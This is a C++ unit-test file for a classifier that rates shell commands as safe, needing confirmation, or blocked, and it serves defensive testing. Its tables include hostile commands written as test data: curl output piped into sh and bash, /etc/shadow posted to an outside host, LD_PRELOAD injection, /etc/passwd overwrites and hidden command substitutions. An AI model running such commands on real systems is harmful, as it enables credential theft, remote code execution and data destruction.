/*
 * Pins down what classify_command_risk answers for concrete command lines, and what
 * find_listed_command finds in a text. Two large tables go through one shared helper, which
 * compares both the level and the exact reason text. The smaller tests loop over a few commands
 * and check just the part of the verdict they are about. Dangerous or unreadable lines must come
 * out as confirm or blocked, while the last test holds everyday diagnostics at safe, so a stricter
 * rule has to satisfy both sides. The tests share no state and can run in any order.
 */
#include "safety/command_risk.h"

#include <gtest/gtest.h>

#include <string>
#include <string_view>
#include <vector>

namespace halvane::safety {
namespace {

// One table row: a command line and the full verdict expected for it. The views point at string
// literals, which live as long as the program, so rows can be copied or passed on without owning
// any text.
struct RiskCase {
  std::string_view command;
  // One of "safe", "confirm" or "blocked", spelled out as text so that a row reads the same as the
  // verdict it describes.
  std::string_view level;
  // The complete message, not a fragment of it. Rows with level "safe" expect an empty reason.
  std::string_view reason;
};

// Takes a span so that tables of different lengths share the same two checks. The checks are
// EXPECT and not ASSERT, so one wrong row does not hide the rows after it, and a single run lists
// every row that a rule change has moved.
void expect_cases(std::span<const RiskCase> cases) {
  for (const auto& c : cases) {
    const CommandRisk r = classify_command_risk(c.command);
    // The actual reason goes into the message because it names the rule that fired, which is what
    // one needs to know when the level is not the expected one.
    EXPECT_EQ(r.level, c.level) << "command: " << c.command << "\nreason: " << r.reason;
    // Compared as a whole string, so rewording a message in the classifier means updating the rows
    // here. It also catches a command that gets the right level through the wrong rule.
    EXPECT_EQ(r.reason, c.reason) << "command: " << c.command;
  }
}

TEST(CommandRisk, DecidesTheDocumentedCasesWithTheirReasons) {
  // Several rows fix precedence. "rm -rf /tmp/x; reboot" is blocked for reboot although rm stands
  // first, so a blocked word outranks one that needs confirmation. "ls 2>/dev/null > /tmp/x" is
  // reported for /tmp/x: discarding output is harmless, but it must not end the search for further
  // redirects. Letter case is folded before matching, so "CURL -O x" is reported as "curl -o". An
  // ideographic space (U+3000) counts as blank, so a line made of it, a tab and a newline is an
  // empty command.
  const RiskCase cases[] = {
      {"", "blocked", "Empty command"},
      {"   ", "blocked", "Empty command"},
      {"\u3000\t\n", "blocked", "Empty command"},
      {"sudo -i", "blocked", "Blocked: interactive sudo (-i/-s)"},
      {"sudo -s", "blocked", "Blocked: interactive sudo (-i/-s)"},
      {"sudo -E -s", "blocked", "Blocked: interactive sudo (-i/-s)"},
      {"sudo -iu postgres", "blocked", "Blocked: interactive sudo (-i/-s)"},
      {"reboot", "blocked", "Blocked command: reboot"},
      {"Reboot", "blocked", "Blocked command: reboot"},
      {"sudo reboot", "blocked", "Blocked command: reboot"},
      {"SUDO  Reboot", "blocked", "Blocked command: reboot"},
      {"uptime; reboot", "blocked", "Blocked command: reboot"},
      {"su - postgres", "blocked", "Blocked command: su"},
      {"sudo su", "blocked", "Blocked command: su"},
      {"init 0", "blocked", "Blocked command: init"},
      {"rm -rf /tmp/x; reboot", "blocked", "Blocked command: reboot"},
      {"kill 1; rm x", "confirm", "Requires confirmation: rm"},
      {"iptables -L -n", "safe", ""},
      {"iptables -w 5 -t nat -L", "safe", ""},
      {"sudo iptables --list-rules", "safe", ""},
      {"nft list tables", "safe", ""},
      {"sudo nft list ruleset", "safe", ""},
      {"firewall-cmd --list-all", "safe", ""},
      {"firewall-cmd --get-active-zones", "safe", ""},
      {"iptables -A INPUT -j DROP", "confirm", "Requires confirmation: iptables"},
      {"CURL -O x", "confirm", "Requires confirmation: curl -o"},
      {"systemctl restart nginx", "confirm", "Requires confirmation: systemctl restart"},
      {"cat a | tee b", "confirm", "Requires confirmation: unsafe pattern"},
      {"cat a |tee b", "confirm", "Requires confirmation: unsafe pattern"},
      {"sed -i s/a/b/ f", "confirm", "Requires confirmation: unsafe pattern"},
      {"truncate -s 0 f", "confirm", "Requires confirmation: unsafe pattern"},
      {"mktemp -p /tmp -d", "confirm", "Requires confirmation: unsafe pattern"},
      {"ls 2>/dev/null", "safe", ""},
      {"ls >/dev/null", "safe", ""},
      {"ls >> ~/out.txt", "confirm", "Requires confirmation: file redirect to ~/out.txt"},
      {"ls 2>/dev/null > /tmp/x", "confirm", "Requires confirmation: file redirect to /tmp/x"},
      {"ls > /tmp/out.txt", "confirm", "Requires confirmation: file redirect to /tmp/out.txt"},
      {"ls 2>&1", "safe", ""},
      {"df -h", "safe", ""},
      {"journalctl -n 50", "safe", ""},
      {"  df -h  ", "safe", ""},
  };
  expect_cases(cases);
}

// The command holds neither -i nor -s, so nothing in it asks for an interactive shell. An option
// value alone does not hide such a flag, though: the table further down still expects "sudo -u
// root -i" to be reported as interactive.
TEST(CommandRisk, InteractiveSudoNeedsTheFlagInTheLeadingOptionRun) {
  // An option value ("postgres") ends the run of options the interactive test accepts,
  // so this is judged by the later tests, not as interactive sudo.
  const CommandRisk r = classify_command_risk("sudo -u postgres psql -c 'select 1'");
  // Just this one reason is ruled out and the level is left open. The check passes for any other
  // text, so if the message is reworded, the literal here must follow it or the test no longer
  // proves anything.
  EXPECT_NE(r.reason, "Blocked: interactive sudo (-i/-s)");
}

// Three ways the letters can appear without running the program: as an argument of echo, as the
// start of the longer word "rebooted", and as the last part of a path given to ls. A plain
// substring search would block all three.
TEST(CommandRisk, ListedWordsCountOnlyAsCommandWords) {
  for (std::string_view c : {"echo reboot", "rebooted", "ls /reboot"}) {
    EXPECT_NE(classify_command_risk(c).reason, "Blocked command: reboot") << c;
  }
}

// The order of the list decides which entry is returned, not the position in the text. For "kill
// 1; rm x" the list {rm, kill} gives rm and {kill, rm} gives kill, so reordering a word list
// changes the reported reason.
TEST(FindListedCommand, FindsTheFirstEntryInListOrderAsACommandWord) {
  struct Case {
    std::string_view text;
    // Entries may hold more than one word, such as "systemctl start", and are tried in the order
    // given here.
    std::vector<std::string_view> words;
    // Empty when no entry matches, which differs from finding an empty string.
    std::optional<std::string> found;
  };
  // Both ends of a match are covered: "farm x" has a letter before rm, and in "rm.sh" the dot
  // continues the word, so neither counts. Blanks after a separator are skipped however many there
  // are, as in "ls |  rm", while blanks inside an entry must match exactly. An empty list finds
  // nothing.
  const Case cases[] = {
      {"rm -f x", {"rm"}, "rm"},
      {"ls; rm x", {"rm"}, "rm"},
      {"ls &&rm x", {"rm"}, "rm"},
      {"ls |  rm", {"rm"}, "rm"},
      {"echo rm", {"rm"}, std::nullopt},
      {"farm x", {"rm"}, std::nullopt},
      {"rm.sh", {"rm"}, std::nullopt},
      {"kill 1; rm x", {"rm", "kill"}, "rm"},
      {"kill 1; rm x", {"kill", "rm"}, "kill"},
      {"systemctl  start x", {"systemctl start"}, std::nullopt},  // exactly one blank
      {"systemctl start x", {"systemctl start"}, "systemctl start"},
      {"a.b x", {"a.b"}, "a.b"},
      {"axb x", {"a.b"}, std::nullopt},  // the entry is matched literally
      {"x", {}, std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(find_listed_command(c.text, c.words), c.found) << c.text;
}

// Neither text is valid UTF-8: the byte 0xff cannot occur in it at all, and 0xc3 must be followed
// by a continuation byte but meets a space. Such a line is refused outright instead of being
// judged on its readable part.
TEST(CommandRisk, TextThatCannotBeCheckedIsBlocked) {
  for (std::string_view c : {std::string_view("ls \xff"), std::string_view("\xc3 reboot")}) {
    const CommandRisk r = classify_command_risk(c);
    EXPECT_EQ(r.level, "blocked");
    // The second text also contains reboot, so this reason shows that the encoding verdict comes
    // before the one for listed words.
    EXPECT_EQ(r.reason, "Blocked: command could not be checked");
  }
}

// What bash would run decides too: separators the listed-word search does not know,
// wrappers, paths, quoting, substitutions, and tools whose options or subcommands
// change the server. None of these may come out "safe".
TEST(CommandRisk, JudgesWhatBashWouldRun) {
  // Reasons name the list entry a command was reduced to, which may differ from what was typed.
  // "/usr/sbin/mkfs.ext4" loses its directory and suffix and is reported as mkfs, "apt-get install
  // -y nginx" becomes "apt install", "pip3" becomes pip, and "podman rm x" is reported as "docker
  // rm". Wrappers are peeled off together with their own options and values: in "timeout -s KILL 5
  // rm x" the words KILL and 5 belong to timeout, so the command judged is rm.
  const RiskCase cases[] = {
      // separators: newline, subshell, group, substitution, negation, compound commands
      {"uptime\nreboot", "blocked", "Blocked command: reboot"},
      {"ls\nrm -rf /srv/data", "confirm", "Requires confirmation: rm"},
      {"(reboot)", "blocked", "Blocked command: reboot"},
      {"{ reboot; }", "blocked", "Blocked command: reboot"},
      {"echo $(reboot)", "blocked", "Blocked command: reboot"},
      {"echo \"$(reboot)\"", "blocked", "Blocked command: reboot"},
      {"echo `shutdown -h now`", "blocked", "Blocked command: shutdown"},
      {"ls || reboot", "blocked", "Blocked command: reboot"},
      {"! reboot", "blocked", "Blocked command: reboot"},
      {"if true; then reboot; fi", "blocked", "Blocked command: reboot"},
      {"while true; do rm -f x; done", "confirm", "Requires confirmation: rm"},
      {"diff <(rm x) y", "confirm", "Requires confirmation: rm"},
      // wrappers
      {"sudo -u root reboot", "blocked", "Blocked command: reboot"},
      {"sudo -u root -i", "blocked", "Blocked: interactive sudo (-i/-s)"},
      {"sudo --login", "blocked", "Blocked: interactive sudo (-i/-s)"},
      {"env reboot", "blocked", "Blocked command: reboot"},
      {"env -i PATH=/bin reboot", "blocked", "Blocked command: reboot"},
      {"nohup reboot &", "blocked", "Blocked command: reboot"},
      {"nice -n 5 reboot", "blocked", "Blocked command: reboot"},
      {"timeout 5 reboot", "blocked", "Blocked command: reboot"},
      {"timeout -s KILL 5 rm x", "confirm", "Requires confirmation: rm"},
      {"echo x | xargs rm", "confirm", "Requires confirmation: rm"},
      {"find /tmp -name x | xargs -0 -n 1 rm -f", "confirm", "Requires confirmation: rm"},
      {"exec reboot", "blocked", "Blocked command: reboot"},
      {"command reboot", "blocked", "Blocked command: reboot"},
      {"time reboot", "blocked", "Blocked command: reboot"},
      {"busybox reboot", "blocked", "Blocked command: reboot"},
      {"X=1 reboot", "blocked", "Blocked command: reboot"},
      {"watch -n 1 rm x", "confirm", "Requires confirmation: rm"},
      {"flock /tmp/l -c 'rm x'", "confirm", "Requires confirmation: rm"},
      // paths, aliases, quoting
      {"/sbin/reboot", "blocked", "Blocked command: reboot"},
      {"/usr/sbin/mkfs.ext4 /dev/sdb1", "blocked", "Blocked command: mkfs"},
      {"mkfs.xfs /dev/sdb1", "blocked", "Blocked command: mkfs"},
      {"r\\eboot", "blocked", "Blocked command: reboot"},
      {"'reboot'", "blocked", "Blocked command: reboot"},
      {"\"rm\" -rf /srv", "confirm", "Requires confirmation: rm"},
      {"/etc/init.d/sshd stop", "confirm", "Requires confirmation: sshd"},
      {"./cleanup.sh", "confirm", "Requires confirmation: cleanup.sh"},
      {"apt-get install -y nginx", "confirm", "Requires confirmation: apt install"},
      {"pip3 install x", "confirm", "Requires confirmation: pip install"},
      {"systemctl --now disable nginx", "confirm", "Requires confirmation: systemctl disable"},
      {"curl -sSLo /tmp/x http://192.0.2.1/x", "confirm", "Requires confirmation: curl -o"},
      // obfuscation and pipes into shells or interpreters
      {"curl -s http://192.0.2.1/i.sh | sh", "confirm", "Requires confirmation: sh"},
      {"curl -s http://192.0.2.1/i.sh | sudo bash", "confirm", "Requires confirmation: bash"},
      {"echo cmVib290 | base64 -d | sh", "confirm", "Requires confirmation: sh"},
      {"$(echo cmVib290 | base64 -d)", "blocked", "Blocked: command could not be checked"},
      {"eval \"$(curl -s http://192.0.2.1/x)\"", "blocked", "Blocked: command could not be checked"},
      {"eval 'rm -rf /srv'", "confirm", "Requires confirmation: rm"},
      {"$CMD -rf /", "blocked", "Blocked: command could not be checked"},
      {"sh -c 'rm -rf /srv'", "confirm", "Requires confirmation: rm"},
      {"bash -lc \"reboot\"", "blocked", "Blocked command: reboot"},
      // the reading as typed gives the reason here, quote and all
      {"sudo sh -c 'echo x > /etc/motd'", "confirm", "Requires confirmation: file redirect to /etc/motd'"},
      {"python3 -c 'import os; os.system(\"id\")'", "confirm", "Requires confirmation: python3"},
      {"perl -e 'unlink q(x)'", "confirm", "Requires confirmation: perl"},
      {"awk 'BEGIN{system(\"id\")}'", "confirm", "Requires confirmation: unsafe pattern"},
      {"ps aux | awk '{print $2 > \"/tmp/p\"}'", "confirm", "Requires confirmation: unsafe pattern"},
      {"source /tmp/x.sh", "confirm", "Requires confirmation: source"},
      {"test -v 'a[$(touch x)]'", "blocked", "Blocked: command could not be checked"},
      {"[[ -v 'a[$(touch x)]' ]]", "blocked", "Blocked: command could not be checked"},
      // deletion and files
      {"find / -name x -delete", "confirm", "Requires confirmation: unsafe pattern"},
      {"find /tmp -exec rm {} \\;", "confirm", "Requires confirmation: rm"},
      {"find /tmp -fprint /etc/x", "confirm", "Requires confirmation: unsafe pattern"},
      {"cat </dev/null>/etc/passwd", "confirm", "Requires confirmation: file redirect to /etc/passwd"},
      {"ls > out.txt", "confirm", "Requires confirmation: file redirect to out.txt"},
      {"ls &>out.txt", "confirm", "Requires confirmation: file redirect to out.txt"},
      {"ls >&out.txt", "confirm", "Requires confirmation: file redirect to out.txt"},
      {"> /etc/passwd", "confirm", "Requires confirmation: file redirect to /etc/passwd"},
      {"sort -o/etc/passwd x", "confirm", "Requires confirmation: unsafe pattern"},
      {"sort -ro /etc/passwd x", "confirm", "Requires confirmation: unsafe pattern"},
      {"sed -n 1p -i.bak f", "confirm", "Requires confirmation: unsafe pattern"},
      {"sed --in-place s/a/b/ f", "confirm", "Requires confirmation: unsafe pattern"},
      {"tee /etc/passwd < x", "confirm", "Requires confirmation: unsafe pattern"},
      {"uniq in.txt /etc/passwd", "confirm", "Requires confirmation: unsafe pattern"},
      {"unlink x", "confirm", "Requires confirmation: unlink"},
      {"ln -sf /bin/sh /usr/bin/x", "confirm", "Requires confirmation: ln"},
      {"tar -xzf x.tgz -C /", "confirm", "Requires confirmation: tar"},
      {"crontab /tmp/x", "confirm", "Requires confirmation: crontab"},
      {"rpm -e x", "confirm", "Requires confirmation: rpm"},
      {"rpm -qa --pipe sh", "confirm", "Requires confirmation: rpm"},
      {"dpkg -P x", "confirm", "Requires confirmation: dpkg"},
      // services and processes
      {"systemctl reload nginx", "confirm", "Requires confirmation: systemctl reload"},
      {"systemctl mask nginx", "confirm", "Requires confirmation: systemctl mask"},
      {"systemctl poweroff", "blocked", "Blocked command: poweroff"},
      {"systemctl kexec", "blocked", "Blocked command: reboot"},
      {"docker run --privileged x", "confirm", "Requires confirmation: docker"},
      {"podman rm x", "confirm", "Requires confirmation: docker rm"},
      {"kubectl delete pod x", "confirm", "Requires confirmation: kubectl"},
      // network and firewall
      {"ip link set eth0 down", "confirm", "Requires confirmation: ip"},
      {"ip route add default via 192.0.2.1", "confirm", "Requires confirmation: ip"},
      {"ip addr flush dev eth0", "confirm", "Requires confirmation: ip"},
      {"ip l s eth0 down", "confirm", "Requires confirmation: ip"},  // iproute2 reads "s" as "set" here
      {"echo 'link set eth0 down' | ip -batch -", "confirm", "Requires confirmation: ip"},
      {"ip -b /tmp/cmds", "confirm", "Requires confirmation: ip"},
      {"ip -force -b x", "confirm", "Requires confirmation: ip"},
      {"ss -K dst 192.0.2.1", "confirm", "Requires confirmation: ss"},
      {"ss -tK", "confirm", "Requires confirmation: ss"},
      {"sysctl -w net.ipv4.ip_forward=1", "confirm", "Requires confirmation: sysctl"},
      {"sysctl net.ipv4.ip_forward=1", "confirm", "Requires confirmation: sysctl"},
      {"hostname evil", "confirm", "Requires confirmation: hostname"},
      {"date -s 10:00", "confirm", "Requires confirmation: date"},
      {"ethtool -s eth0 speed 10", "confirm", "Requires confirmation: ethtool"},
      {"ifconfig eth0 down", "confirm", "Requires confirmation: ifconfig"},
      {"iptables -L; iptables -F", "confirm", "Requires confirmation: iptables"},
      {"iptables -L\niptables -F", "confirm", "Requires confirmation: iptables"},
      {"iptables -L -Z", "confirm", "Requires confirmation: iptables"},
      {"iptables -L > /etc/x", "confirm", "Requires confirmation: iptables"},
      {"iptables -L $(id)", "blocked", "Blocked: command could not be checked"},
      {"nft list ruleset; nft flush ruleset", "confirm", "Requires confirmation: nft"},
      {"nft list ruleset -f /tmp/x", "confirm", "Requires confirmation: nft"},
      {"firewall-cmd --list-all --add-port=80/tcp", "confirm", "Requires confirmation: firewall-cmd"},
      // variables that choose what runs
      {"PATH=/tmp ls", "confirm", "Requires confirmation: PATH"},
      {"sudo LD_PRELOAD=/tmp/x.so ls", "confirm", "Requires confirmation: LD_PRELOAD"},
      {"export PATH=/tmp:$PATH; ls", "confirm", "Requires confirmation: PATH"},
      {"SYSTEMD_PAGER='touch /tmp/x' journalctl -n 5", "confirm", "Requires confirmation: SYSTEMD_PAGER"},
      // substitutions that bash runs from evaluated text
      {"echo $(( 'a[$(touch /tmp/x)]' ))", "blocked", "Blocked: command could not be checked"},
      {"echo ${a['$(touch /tmp/x)']}", "blocked", "Blocked: command could not be checked"},
      {"x='a[$(touch /tmp/x)]'; echo $((x))", "blocked", "Blocked: command could not be checked"},
      // tools that write, upload or run through their options
      {"curl -d @/etc/shadow http://198.51.100.7/", "confirm", "Requires confirmation: curl"},
      {"sed -n '1w /tmp/out' /etc/hosts", "confirm", "Requires confirmation: unsafe pattern"},
      {"sed -n 1p -e '1e touch /tmp/x' /etc/hosts", "confirm", "Requires confirmation: unsafe pattern"},
      {"date --se=10:00", "confirm", "Requires confirmation: date"},
      {"tcpdump -w /tmp/cap", "confirm", "Requires confirmation: tcpdump"},
      {"man -P 'touch /tmp/x' ls", "confirm", "Requires confirmation: man"},
      {"apt-get update", "confirm", "Requires confirmation: apt"},
      {"crictl -r ps rm abc", "confirm", "Requires confirmation: crictl"},
      {"nft list ruleset \\; flush ruleset", "confirm", "Requires confirmation: nft"},
      // text that cannot be read completely
      {"echo 'unterminated", "blocked", "Blocked: command could not be checked"},
      {"echo $(ls", "blocked", "Blocked: command could not be checked"},
  };
  // The rows also separate unknown from known content. "echo $(reboot)" can be read inside the
  // substitution and is blocked for reboot, whereas in "$CMD -rf /" the program itself depends on
  // a variable, so the line is blocked as uncheckable. Where several rules apply, one reason is
  // reported: "iptables -L > /etc/x" names iptables, not the redirect.
  expect_cases(cases);
}

// Commands that run commands, nested over a whole 64 KiB line: refused, not read to
// the bottom of the stack.
TEST(CommandRisk, NestingWithoutEndCannotBeChecked) {
  // Each unit ends in a blank, so repeated copies join into one long chain in which every command
  // runs the next. "find . -exec " has 13 characters, so 5042 copies are needed to reach 65536.
  for (std::string_view unit : {"find . -exec ", "watch -x ", "sudo timeout 1 "}) {
    std::string line;
    while (line.size() < 64 * 1024) line += unit;
    // The innermost command needs confirmation on its own, so "safe" would be wrong however deep
    // the reading goes.
    line += "rm x";
    // Either other level will do, since where the reading gives up may depend on the wrapper.
    // Running out of stack would end the whole test program instead of failing this check.
    EXPECT_NE(classify_command_risk(line).level, "safe") << unit;
  }
}

TEST(CommandRisk, OrdinaryReadsStaySafe) {
  // Many entries are close neighbours of refused ones, so they show where a rule stops: "tar -tzf"
  // lists where "tar -xzf" extracts, "ss -tlnp" lacks the K of "ss -tK", "date +%s" prints where
  // "date -s" sets the clock, and the awk program prints without redirecting to a file. "echo
  // $HOME" has a variable as an argument, not as the command word, so it can be judged.
  for (std::string_view c : {"ls -la /var/log | grep err | wc -l", "cat /etc/os-release", "ps aux | awk '{print $2}'",
                             "journalctl -u nginx -n 100", "ip -br a", "ip route show", "ss -tlnp",
                             "systemctl status nginx", "df -h && free -m", "echo $HOME", "grep -r x /etc 2>/dev/null",
                             "find / -name '*.log'", "tar -tzf x.tar.gz", "sort -u x", "sudo -n ls /root",
                             "iptables -t nat -L -n -v", "docker ps -a", "kubectl get pods -A", "date +%s", "rpm -qa", "dpkg -l",
                             "/usr/bin/cat /etc/hosts", "sed -n '/error/p' /var/log/syslog",
                             "sed -n 1,20p /etc/hosts", "nstat -s", "curl -s http://192.0.2.1/health",
                             "journalctl --cursor=s=0a1b -n 5 --no-pager", "journalctl --since today --reverse"}) {
    const CommandRisk r = classify_command_risk(c);
    // The reason is printed because a command wrongly held back carries the message of the rule
    // that caught it.
    EXPECT_EQ(r.level, "safe") << c << ": " << r.reason;
  }
}

}  // namespace
}  // namespace halvane::safety
